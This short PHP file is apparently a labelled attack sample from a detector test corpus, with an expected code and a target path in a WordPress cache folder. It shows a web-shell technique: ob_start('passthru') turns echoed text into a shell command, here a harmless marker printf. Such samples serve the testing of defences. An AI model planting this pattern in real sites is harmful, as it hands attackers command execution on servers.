<?php
// Attack: output callback that runs the buffer as a command, after a library call.
// expect: 33001
// place: wp-content/cache/c-ob.php
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
require "$W/lib/util.php";
util_read();
ob_start('passthru');
echo 'printf "ATTACK-%s\n" RAN >&2';
